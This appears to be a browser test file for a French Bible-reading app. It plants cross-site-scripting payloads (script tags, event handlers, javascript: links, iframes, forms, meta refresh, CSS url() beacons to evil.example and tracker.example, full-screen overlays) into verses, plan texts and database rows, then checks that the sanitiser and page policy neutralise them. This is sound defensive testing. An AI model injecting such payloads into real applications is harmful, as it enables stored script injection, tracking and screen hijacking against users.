/*
 * Drives the app in a browser with texts, pictures and database rows meant to misbehave, and
 * asserts on what is drawn, requested and reported. A test gets a device from hostileDevice,
 * plants its content as routes or rows, and opens the app after that, because the first launch
 * seeds the database. Two lists carry the evidence: foreign belongs to one device and records
 * requests leaving the app's origin, while policyViolations is shared through the harness, so
 * tests that cause reports take them out before they end. The widest test walks PLACES, a table of
 * content to plant and steps that bring it on screen.
 */
import assert from 'node:assert/strict';
import { readFile } from 'node:fs/promises';
import { test } from 'node:test';

import {
  DIST,
  newDevice,
  newDeviceWithRows,
  openApp,
  policyViolations,
  RUTH_DAY_SAVED,
  RUTH_STARTED,
  screenshot,
  serveIsaiah66Verse1,
  setupApp,
  untilStill,
} from './harness.mjs';

const env = setupApp();

// The shipped calendar's verse of 14 March 2026 is Ésaïe 66. 1; its text is replaced by one that
// tries every way a text could act, load from elsewhere or cover the screen. Quotes are double: the
// text sits in the SQL of the Bible asset.
const HOSTILE =
  'Ainsi dit l’Éternel<note>Une note<img src="https://tracker.example/note.gif"></note> : ' +
  '<img src="https://tracker.example/verse.gif" onerror="window.__ran = 1">' +
  '<script>window.__ran = 2</script><a href="javascript:window.__ran = 3">lien</a>' +
  '<svg onload="window.__ran = 4"><circle r="1"></circle></svg>' +
  '<iframe src="https://evil.example/frame" onload="window.__ran = 5"></iframe>' +
  '<object data="https://evil.example/object"></object><embed src="https://evil.example/embed">' +
  '<form action="https://evil.example/form"><input name="q"><button>Envoyer</button></form>' +
  '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh"><base href="https://evil.example/">' +
  '<link rel="stylesheet" href="https://evil.example/style.css"><style>body{background:url(https://tracker.example/style.png)}</style>' +
  '<span style="background-image: url(https://tracker.example/css.png)">fond</span>' +
  '<p style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: red">COUVERTURE</p>' +
  '<div class="app-overlay app-overlay--center">EMPRUNT</div><b onclick="window.__ran = 6">trône</b>';

/**
 * An installation whose requests to any other origin are stopped and recorded, with `rows` in its
 * database before its first launch; `fresh` when the test changes the Bible text that launch seeds.
 * @param {string} time
 * @param {{ fresh?: boolean, rows?: Array<[string, Record<string, string | number | null>]> }} [options]
 */
async function hostileDevice(time, { fresh = false, rows = [] } = {}) {
  const options = { time, fresh };
  const device = rows.length > 0 ? await newDeviceWithRows(env.browser, rows, options) : await newDevice(env.browser, options);
  // Marks the first start as done before the page's scripts run, so the welcome dialog does not
  // lie over the elements the tests click.
  await device.addInitScript(() => localStorage.setItem('CapacitorStorage.isFirstTime', 'false'));
  const foreign = [];
  // Matches on origin, so a request to the app's own server falls through to the routes a test
  // adds. A load the page's policy refuses does not get this far; what lands in foreign is one
  // that neither the sanitiser nor the policy stopped.
  await device.route(
    (url) => url.origin !== new URL(env.url).origin,
    (route) => {
      foreign.push(route.request().url());
      return route.abort();
    },
  );
  // The array is handed out while still empty and the route handler keeps pushing to it, so
  // compare it after the visit is over.
  return { device, foreign };
}

const ran = (page) => page.evaluate(() => /** @type {{ __ran?: number, __csp?: number }} */ (/** @type {unknown} */ (window)));

test('a hostile Bible text runs nothing, loads nothing from elsewhere and covers nothing', async () => {
  // A fresh installation is needed because the verse is planted through the Bible asset, which is
  // read when the first launch seeds the database.
  const { device, foreign } = await hostileDevice('2026-03-14T09:00:00+01:00', { fresh: true });
  await serveIsaiah66Verse1(device, HOSTILE);

  const { page } = await openApp(device, env.url, '/accueil');
  await page.locator('.swiper-slide-active [data-testid=card-verse]').click({ timeout: 20000 });
  const sheet = page.getByTestId('passage-sheet');
  // Waiting for text from near the end of the planted verse proves it was drawn; without this the
  // zero counts below would also pass on a sheet that is still empty.
  await sheet.getByText('COUVERTURE', { exact: true }).waitFor({ timeout: 20000 });
  await screenshot(page, 'hardening-passage');

  // The paragraph that asked to cover the screen stays in the text's flow, under the sheet's title.
  const cover = sheet.getByText('COUVERTURE', { exact: true });
  assert.equal(await cover.evaluate((el) => getComputedStyle(el).position), 'static');
  assert.equal(await sheet.locator('[data-testid=passage-title]').isVisible(), true);
  const text = sheet.getByTestId('passage-text');
  assert.equal(await text.locator('img, svg, iframe, object, embed, form, input, meta, base, link, style, script').count(), 0);
  // The app-overlay class is looked for too: the class name alone could borrow the app's own
  // overlay styling, with no style attribute or script involved.
  assert.equal(await text.locator('[onerror], [onclick], [onload], a[href^="javascript"], [style*="url"], .app-overlay').count(), 0);

  // The link and the bold word lose their javascript address and onclick but keep their text, so
  // they can still be clicked as a reader would.
  await sheet.getByText('lien', { exact: true }).click();
  await sheet.getByText('trône', { exact: true }).click();
  await sheet.getByRole('button', { name: 'Note' }).click();
  const note = page.getByTestId('note-dialog');
  await note.getByText('Une note', { exact: false }).waitFor();
  assert.equal(await note.locator('img').count(), 0);
  await note.getByRole('button', { name: 'FERMER' }).click();

  assert.equal((await ran(page)).__ran, undefined);
  assert.deepEqual(foreign, []);
  // The refresh tag, the form and the javascript link are ways to move the page elsewhere; an
  // address still under the app's origin shows it stayed.
  assert.equal(page.url().startsWith(env.url), true);
  // A base element that took effect would make relative addresses resolve against a foreign host,
  // which the page's own address would not reveal.
  assert.equal(await page.evaluate(() => document.baseURI.startsWith(location.origin)), true);
  // The sanitiser took every picture, frame and style out before the policy had to refuse one. The
  // policy does report the handlers and the base address the sanitiser meets as it parses the text.
  const refused = policyViolations.splice(0, policyViolations.length);
  assert.deepEqual(
    refused.filter((line) => !line.includes('inline event handler') && !line.includes('base URI')),
    [],
  );
  await device.close();
});

test('the page’s policy refuses inline script and foreign loads that reach the page another way', async () => {
  const { device, foreign } = await hostileDevice('2026-03-14T09:00:00+01:00');
  const { page } = await openApp(device, env.url, '/accueil');
  await page.locator('.swiper-slide-active [data-testid=card-verse]').waitFor({ timeout: 20000 });
  // Builds the elements with DOM calls inside the page, a way in that does not pass through the
  // sanitiser, so the policy is what has to refuse them.
  const fetched = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__csp = 1';
    document.body.append(script);
    const img = document.createElement('img');
    // The listener goes on before src is set, so the error cannot fire unheard; awaiting it holds
    // the step until the picture has failed.
    const refusedPicture = new Promise((resolve) => img.addEventListener('error', resolve));
    img.src = 'https://tracker.example/pixel.gif';
    document.body.append(img);
    await refusedPicture;
    const frame = document.createElement('iframe');
    frame.src = 'https://evil.example/frame';
    document.body.append(frame);
    try {
      // fetch rejects on a refusal by the policy and on the route's abort alike, so 'refused' does
      // not say which one acted; the empty foreign list below does.
      await fetch('https://evil.example/collect');
      return 'sent';
    } catch {
      return 'refused';
    }
  });
  assert.equal(fetched, 'refused');
  assert.equal((await ran(page)).__csp, undefined);
  assert.deepEqual(foreign, []);
  // Joined into one text because order does not matter: the script, picture, frame and fetch must
  // leave script-src, img-src, frame-src and connect-src somewhere in it.
  const refused = policyViolations.splice(0, policyViolations.length).join('\n');
  for (const directive of ['script-src', 'img-src', 'frame-src', 'connect-src']) assert.match(refused, new RegExp(directive));
  await device.close();
});

test('a shipped picture that is missing leaves its place empty; the home screen and the picture screen work', async () => {
  const { device } = await hostileDevice('2026-03-14T09:00:00+01:00');
  // Two ways to fail: 001 gets a 404, while 003 answers 200 with bytes that are no JPEG, which
  // shows when the browser tries to decode it and not in the status.
  await device.route('**/Images/BackgroundImages/001.jpg', (route) => route.fulfill({ status: 404, body: '' }));
  await device.route('**/Images/BackgroundImages/003.jpg', (route) =>
    route.fulfill({ status: 200, contentType: 'image/jpeg', body: 'pas une image' }),
  );
  const { page, lines } = await openApp(device, env.url, '/accueil');
  await page.locator('.swiper-slide-active [data-testid=card-verse]').waitFor({ timeout: 20000 });
  await page.locator('[data-testid=home-picture][data-missing=true]').waitFor();
  await page.getByTestId('tab-plus').click();
  await page.getByTestId('link-images').click();
  await page.locator('[data-testid=image-cell-0] [data-missing=true]').waitFor({ timeout: 20000 });
  await page.locator('[data-testid=image-cell-2] [data-missing=true]').waitFor();
  // Cell 1 is the control: its picture was not replaced and must keep its img, so marking the
  // whole grid as missing would fail here.
  assert.equal(await page.locator('[data-testid=image-cell-1] img').count(), 1);
  assert.equal(await page.locator('[data-testid^=error-fallback]').count(), 0);
  assert.deepEqual(
    lines.filter((line) => line.startsWith('pageerror')),
    [],
  );
  await device.close();
});

test('texts a restored backup put in the database run nothing in any tab', async () => {
  // The number tells the planted fields apart: hostile(3) carries 3.gif, so an element found at
  // the end names the column it came from. 1 and 2 sit in the saved plan day, 3 and 4 in the
  // calendar day, 5 in the started plan.
  const hostile = (n) =>
    `<img src="https://tracker.example/${n}.gif" onerror="window.__ran = ${n}"><script>window.__ran = ${n}</script>Titre`;
  const rows = /** @type {Array<[string, Record<string, string | number>]>} */ ([
    [
      'bible_bookmarks',
      {
        verse_id: 2,
        ch_name: 'Ruth',
        verses_title: hostile(1),
        bibletext: `Ruth 2. 1-7${hostile(2)}`,
        collectionName: 'Le Vardenel',
        plan_name: 'Ruth',
      },
    ],
    ['bookmarks', { recid: 73, cal_date: '14.03.2026', cal_msg: hostile(3), cal_ref: `Ésaïe 66. 1${hostile(4)}` }],
    ['current_chapter', { ...RUTH_STARTED, shareText: hostile(5) }],
  ]);
  const { device, foreign } = await hostileDevice('2026-03-14T09:00:00+01:00', { rows });
  const last = await openApp(device, env.url, '/accueil');
  await last.page.locator('.swiper-slide-active [data-testid=card-verse]').waitFor({ timeout: 20000 });
  await last.page.getByTestId('home-plans').getByText('Ruth').waitFor({ timeout: 20000 });
  // Leaves the home tab first and returns to it last, so each of the four is reached by a real tab
  // change. The wait for tab-selected confirms one change before the next click.
  for (const tab of ['favoris', 'plans', 'bible', 'accueil']) {
    await last.page.getByTestId(`tab-${tab}`).click();
    await last.page.locator(`[data-testid=tab-${tab}].tab-selected`).waitFor();
  }
  assert.equal((await ran(last.page)).__ran, undefined);
  // The shipped page's own inline scripts (the first paint's) aside, nothing a text carried.
  const carried = await last.page.evaluate(() =>
    [...document.querySelectorAll('img[src^="https://"], script:not([src])')]
      .filter((el) => el.tagName === 'IMG' || el.textContent?.includes('__ran'))
      .map((el) => el.outerHTML.slice(0, 120)),
  );
  assert.deepEqual(carried, []);
  assert.deepEqual(foreign, []);
  // The filter runs while the arguments are evaluated, before splice empties the list, so it sees
  // the full contents. Handler reports are dropped and reports of other kinds go back into the
  // shared list instead of being discarded.
  policyViolations.splice(0, policyViolations.length, ...policyViolations.filter((line) => !line.includes('inline event handler')));
  await device.close();
});

/**
 * A text that tries every way to act, load from elsewhere or cover the screen, then shows `word`
 * so the test knows it was drawn. Quotes are double: the Bible asset holds its texts in SQL.
 */
const attack = (n, word) =>
  `<img src="https://tracker.example/${n}.gif" onerror="window.__ran = ${n}"><script>window.__ran = ${n}</script>` +
  `<a href="javascript:window.__ran = ${n}">lien ${n}</a><svg onload="window.__ran = ${n}"><circle r="1"></circle></svg>` +
  `<iframe src="https://evil.example/${n}" onload="window.__ran = ${n}"></iframe>` +
  `<span style="background-image: url(https://tracker.example/${n}.png)">fond</span>` +
  `<p style="position: fixed; inset: 0; z-index: 99999; background: red">COUVERTURE ${n}</p>` +
  `<div class="app-overlay">EMPRUNT ${n}</div><b onclick="window.__ran = ${n}">${word}</b>`;

/** The shipped JSON file at `path`, changed by `change`, in place of the real one. */
async function serveChanged(device, path, change) {
  const shipped = JSON.parse(await readFile(`${DIST}/${path}`, 'utf8'));
  // change may edit the parsed object in place and return nothing, in which case the fallback is
  // that same edited object; a returned value replaces it.
  const body = JSON.stringify(change(shipped) ?? shipped);
  await device.route(`**/${path}`, (route) => route.fulfill({ status: 200, contentType: 'application/json', body }));
}

const COLLECTIONS = 'assets/json/collections';
/**
 * Screens that were left can stay in the document marked ion-page-hidden; without this scope a
 * test id present on two screens would match twice and Playwright would refuse the click.
 */
const visible = (page) => page.locator('.ion-page:not(.ion-page-hidden)');

/** Waits for `word` on screen, with what was drawn around it harmless. */
async function drawn(page, word) {
  // page may be a locator as well, which narrows the search to one dialog or screen. The exact
  // match works because attack puts the word alone in its own element; first() allows for the same
  // text shown twice.
  await page.getByText(word, { exact: true }).first().waitFor({ timeout: 20000 });
}

/** Elements of the page that came from a hostile text and could act, load or cover the screen. */
const leftovers = (page) =>
  page.evaluate(() => {
    const found = [];
    for (const el of document.querySelectorAll('body *')) {
      // Looks at the element's own text nodes (nodeType 3). Going by the element's textContent
      // would also match its ancestors, whose position may rightly be something other than static.
      const own = [...el.childNodes].some((n) => n.nodeType === 3 && /COUVERTURE|EMPRUNT/.test(n.textContent ?? ''));
      if (own && getComputedStyle(el).position !== 'static') found.push(`${el.tagName} ${getComputedStyle(el).position}`);
      if (
        ['IMG', 'IFRAME', 'OBJECT', 'EMBED', 'SCRIPT'].includes(el.tagName) &&
        /^https?:\/\/(?!127\.0\.0\.1)/.test(el.getAttribute('src') ?? '')
      )
        found.push(`${el.tagName} ${el.getAttribute('src')}`);
      for (const attr of el.attributes) {
        if (/^on/.test(attr.name) || (attr.name === 'href' && /^javascript:/i.test(attr.value))) found.push(`${el.tagName}@${attr.name}`);
        // Accepts an optional quote and a host without a scheme after url(, as both would still
        // load from elsewhere; a relative path is let through.
        if (attr.name === 'style' && /url\(\s*["']?(https?:|\/\/)/i.test(attr.value)) found.push(`${el.tagName}@style=${attr.value}`);
      }
    }
    return found;
  });

/**
 * [the place, what the device is given before its first launch (`routes`, and `rows` written into its
 * database; `fresh` when the routes change what the first launch seeds), where the app opens, what
 * the user then opens]
 * @typedef {(device: import('playwright-core').BrowserContext) => Promise<void>} Plant
 * @type {[string, { routes?: Plant, rows?: Array<[string, Record<string, string | number>]>, fresh?: boolean }, string, (page: import('playwright-core').Page) => Promise<void>][]}
 */
const PLACES = [
  [
    'a plan’s day texts and “À propos”: reader day page, answer dialog, day index, sheet',
    {
      async routes(device) {
        await serveChanged(device, `${COLLECTIONS}/dailyPlans/vardenel_ruth.json`, (days) => {
          const fields = ['title', 'conduite', 'indications', 'autre', 'content', 'reflexion', 'bibletext'];
          // The index is added to 10, so title carries 10 and bibletext, the seventh field, 16;
          // the number in a leftover leads back to its field.
          for (const [i, field] of fields.entries()) days['1'][field] = attack(10 + i, `Piège ${field}`);
          // An answer sits in its link's address; one holding a frame or a script is dropped whole.
          const answer = attack(21, 'Piège réponse').replace(/<script>.*?<\/script>|<iframe.*?<\/iframe>/g, '');
          // The answer is markup inside an href, so its double quotes are written as entities; a
          // bare one would end the attribute early and spill the remainder into the surrounding
          // text.
          days['1'].interrogations = `${attack(20, 'Piège interrogations')}<a href="${answer.replaceAll('"', '&quot;')}"></a>`;
        });
        await serveChanged(device, `${COLLECTIONS}/collection_1.json`, (plans) => {
          plans['1'].introText = attack(30, 'Piège introduction');
          plans['1'].reader = attack(31, 'Piège au lecteur');
        });
      },
      rows: [['current_chapter', RUTH_STARTED]],
    },
    '/plans',
    async (page) => {
      await page.getByRole('button', { name: 'Continuer' }).click({ timeout: 20000 });
      const day = page.getByTestId('day-page');
      for (const field of ['title', 'conduite', 'interrogations', 'indications', 'autre', 'reflexion']) await drawn(day, `Piège ${field}`);
      await day.getByRole('button', { name: 'Réponse' }).first().click();
      await drawn(page.getByTestId('answer-dialog'), 'Piège réponse');
      await page.getByTestId('answer-dialog').getByRole('button', { name: 'FERMER' }).click();
      await visible(page).getByTestId('reader-menu-button').click();
      await page.getByTestId('reader-menu').getByRole('button', { name: 'Index', exact: true }).click();
      await drawn(visible(page).getByTestId('day-index'), 'Piège bibletext');
      // Checked while the index is open: the next steps detach it, so the check that runs after
      // the visit would no longer find its elements.
      assert.deepEqual(await leftovers(page), []);
      await visible(page).getByTestId('day-index').getByRole('button', { name: 'Retour' }).click();
      await visible(page).getByTestId('day-index').waitFor({ state: 'detached' });
      await visible(page).getByTestId('reader-menu-button').click();
      await page.getByTestId('reader-menu').getByRole('button', { name: 'À propos', exact: true }).click();
      await drawn(page.getByTestId('about-sheet'), 'Piège introduction');
      await drawn(page.getByTestId('about-sheet'), 'Piège au lecteur');
    },
  ],
  [
    'a collection’s texts: Plans tab, its “À propos”, catalogue, a plan’s “À propos”',
    {
      async routes(device) {
        await serveChanged(device, `${COLLECTIONS}/collections_plans.json`, (collections) => {
          // The key must match the shipped data letter for letter: under another name the subtitle
          // would stay as shipped and the wait for 'Piège sous-titre' would time out.
          collections[0].collecitonSubtitle = attack(40, 'Piège sous-titre');
          collections[0].introText = attack(41, 'Piège présentation');
          collections[0].reader = attack(42, 'Piège au lecteur');
        });
        await serveChanged(device, `${COLLECTIONS}/collection_1.json`, (plans) => {
          plans['1'].introText = attack(43, 'Piège introduction');
          plans['1'].reader = attack(44, 'Piège lecteur du plan');
        });
      },
    },
    '/plans',
    async (page) => {
      await drawn(page, 'Piège sous-titre');
      await page.getByRole('button', { name: 'À propos de Le Vardenel', exact: true }).click();
      const about = page.getByTestId('collection-about');
      await drawn(about, 'Piège présentation');
      // The sheet has to be inspected before FERMER, as closing detaches it and the check after
      // the visit comes too late for its texts.
      assert.deepEqual(await leftovers(page), []);
      await about.getByRole('button', { name: 'FERMER', exact: true }).click();
      await about.waitFor({ state: 'detached' });
      await page.getByRole('button', { name: 'Plans de cette série Le Vardenel', exact: true }).click();
      const catalogue = page.locator('[data-testid=collection-screen]:not(.ion-page-hidden)');
      await catalogue.getByTestId('plan-tile').filter({ hasText: 'Ruth' }).locator('.plan-tile-name').click();
      await drawn(page.getByTestId('plan-about'), 'Piège introduction');
      await drawn(page.getByTestId('plan-about'), 'Piège lecteur du plan');
    },
  ],
  [
    'favourites and read marks in the database: Favoris, the saved day’s reader and its index',
    {
      rows: [
        ['current_chapter', RUTH_STARTED],
        [
          'bible_bookmarks',
          {
            ...RUTH_DAY_SAVED,
            verses_title: attack(50, 'Piège titre favori'),
            bibletext: `Ruth 1. 6-22${attack(51, 'Piège référence favori')}`,
          },
        ],
        ...[52, 53].map(
          (n) =>
            /** @type {[string, Record<string, string | number>]} */ ([
              'bible_readmarks',
              {
                verse_id: n === 52 ? 1 : 2,
                ch_name: n === 52 ? 'Ruth' : attack(n, 'x'),
                verses_title: attack(n, 'x'),
                bibletext: attack(n, 'x'),
                collectionName: 'Le Vardenel',
                planName: 'Ruth',
              },
            ]),
        ),
      ],
    },
    '/favoris',
    async (page) => {
      const saved = page.getByTestId('favorite-plan-day');
      await drawn(saved, 'Piège référence favori');
      assert.deepEqual(await leftovers(page), []);
      await saved.locator('ion-item').click();
      // Day 2 is the day of the saved row, so this header shows that the reader followed the
      // stored number in spite of the markup in the row's other fields.
      await visible(page).getByTestId('day-header').getByText('Jour 2').waitFor({ timeout: 20000 });
      await visible(page).getByTestId('reader-menu-button').click();
      await page.getByTestId('reader-menu').getByRole('button', { name: 'Index', exact: true }).click();
      await visible(page).getByTestId('day-index').getByTestId('index-row').first().waitFor();
    },
  ],
  [
    'search results over a hostile Bible text',
    {
      fresh: true,
      async routes(device) {
        // The word is made up, so a hit for it points to the planted verse and not to ordinary
        // Bible text.
        await serveIsaiah66Verse1(device, attack(60, 'Xylophanor'));
      },
    },
    '/bible/search',
    async (page) => {
      await page.getByRole('searchbox', { name: 'Rechercher dans la Bible' }).fill('Xylophanor');
      await page.getByTestId('search-results').locator('.search-hit').first().waitFor({ timeout: 30000 });
      await page.getByTestId('search-results').getByText('Xylophanor').first().waitFor();
    },
  ],
];

test('hostile texts in plans, collections, favourites, read marks and search run nothing, load nothing and cover nothing', async (t) => {
  for (const [place, plant, path, visit] of PLACES) {
    // Awaited one by one because the places share policyViolations; side by side, one place's
    // reports would be compared in another.
    await t.test(place, async () => {
      const { device, foreign } = await hostileDevice('2026-03-10T10:00:00+01:00', { fresh: plant.fresh, rows: plant.rows });
      // Has to come before openApp: a text seeded by the first launch would not change if its
      // route were added afterwards.
      await plant.routes?.(device);
      const { page, lines } = await openApp(device, env.url, path);
      await visit(page);
      await untilStill(page);
      assert.deepEqual(await leftovers(page), []);
      assert.equal((await ran(page)).__ran, undefined);
      assert.deepEqual(foreign, []);
      assert.equal(page.url().startsWith(env.url), true);
      assert.deepEqual(
        lines.filter((line) => line.startsWith('pageerror')),
        [],
      );
      // The sanitiser meets the handlers as it parses; the policy reports those and nothing else.
      const refused = policyViolations.splice(0, policyViolations.length);
      // Stricter than the filter used for HOSTILE: attack plants no base element, so a base URI
      // report is unexpected here and fails.
      assert.deepEqual(
        refused.filter((line) => !line.includes('inline event handler')),
        [],
      );
      await device.close();
    });
  }
});

/** Pictures the page shows as broken: loaded, or failed, with nothing to draw. */
const brokenPictures = (page) =>
  page.evaluate(() => [...document.images].filter((img) => img.complete && img.naturalWidth === 0).map((img) => img.src));

test('a plan’s or collection’s picture that is missing or unreadable leaves a plain surface on every screen', async () => {
  const { device } = await hostileDevice('2026-03-10T10:00:00+01:00');
  for (const name of ['plan_ruth.jpg', 'collection_vardenel.jpg'])
    await device.route(`**/Images/${name}`, (route) => route.fulfill({ status: 404, body: '' }));
  // The small versions answer 200 with text in place of a picture and the full-size ones a 404, so
  // both kinds of failure are covered.
  for (const name of ['plan_ruth_mini.jpg', 'collection_vardenel_mini.jpg'])
    await device.route(`**/Images/${name}`, (route) => route.fulfill({ status: 200, contentType: 'image/jpeg', body: 'pas une image' }));
  const { page, lines } = await openApp(device, env.url, '/plans');
  const catalogue = page.locator('[data-testid=collection-screen]:not(.ion-page-hidden)');

  // [the screen, how the user gets there, the plain surface in the picture's place]
  /** @type {[string, () => Promise<void>, string][]} */
  const screens = [
    ['Plans tab', async () => {}, '.plans-card-picture--missing'],
    [
      'catalogue',
      () => page.getByRole('button', { name: 'Plans de cette série Le Vardenel', exact: true }).click(),
      '[data-testid=collection-screen] .plan-tile-thumb--missing',
    ],
    [
      'the plan’s “À propos”',
      () => catalogue.getByTestId('plan-tile').filter({ hasText: 'Ruth' }).locator('.plan-tile-name').click(),
      '[data-testid=plan-about] .about-picture--missing',
    ],
    [
      'the reader’s “À propos”',
      async () => {
        await page.getByTestId('plan-about').getByRole('button', { name: 'Commencer ce plan', exact: true }).click();
        await page.getByTestId('day-page').waitFor({ timeout: 20000 });
        await page.locator('[data-testid=plan-reader]:not(.ion-page-hidden)').getByTestId('reader-menu-button').click();
        await page.getByTestId('reader-menu').getByRole('button', { name: 'À propos', exact: true }).click();
      },
      '[data-testid=about-sheet] .about-image--missing',
    ],
  ];
  // The order matters: each step starts from the screen the one before left open. The first does
  // nothing because the app already opens on Plans.
  for (const [where, go, placeholder] of screens) {
    await go();
    // Waiting for the plain surface comes first because a picture still loading is not complete:
    // brokenPictures would overlook it and the check would pass too early.
    await page.locator(placeholder).first().waitFor({ timeout: 20000 });
    await untilStill(page);
    assert.deepEqual(await brokenPictures(page), [], where);
  }
  await screenshot(page, 'hardening-reader-about-no-picture');
  assert.equal(await page.locator('[data-testid^=error-fallback]').count(), 0);
  assert.deepEqual(
    lines.filter((line) => line.startsWith('pageerror')),
    [],
  );
  await device.close();
});
